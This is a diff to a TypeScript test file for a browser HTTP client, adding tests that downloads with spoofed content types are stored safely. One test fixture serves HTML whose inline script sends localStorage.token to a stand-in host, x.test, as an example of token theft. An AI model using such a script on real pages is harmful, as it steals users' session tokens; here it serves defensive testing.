@@ -2,7 +2,9 @@
 import { createServer, type Server } from 'node:http';
 import type { AddressInfo } from 'node:net';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
-import { request } from './http';
+import { resolveObjectURL } from 'node:buffer';
+import { downloadFile, request } from './http';
+import { keptKind } from './files';
 import { isHttpFailure } from '../types';
 
 let server: Server;
@@ -26,6 +28,15 @@ beforeAll(async () => {
       }
       if (req.url === '/slow') return setTimeout(() => res.end('late'), 2000);
       if (req.url === '/hang') return req.socket.destroy();
+      // a server names whatever type it likes
+      if (req.url === '/page.pdf') {
+        res.setHeader('content-type', 'application/pdf');
+        return res.end('<html><script>fetch("//x.test/?t=" + localStorage.token)</script></html>');
+      }
+      if (req.url === '/pic.html') {
+        res.setHeader('content-type', 'text/html');
+        return res.end(Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0]));
+      }
       res.end('?');
     });
   });
@@ -80,5 +91,17 @@ describe('browser http', () => {
     const task = request({ url: `${base}/slow`, method: 'GET' });
     task.abort();
     expect(await task).toMatchObject({ reason: 'abort' });
+  });
+
+  it.each([
+    ['script served as a PDF is kept as plain bytes', '/page.pdf', 'application/octet-stream', 'other'],
+    ['a picture served as HTML is kept as the picture', '/pic.html', 'image/png', 'image'],
+  ])('a download of %s', async (_n, path, type, kind) => {
+    const out = await downloadFile({ url: base + path });
+    if ('errMsg' in out) throw new Error(out.errMsg);
+    expect(out.statusCode).toBe(200);
+    expect(out.tempFilePath).toMatch(/^blob:/);
+    expect(resolveObjectURL(out.tempFilePath)?.type).toBe(type);
+    expect(keptKind(out.tempFilePath)).toBe(kind);
   });
 });
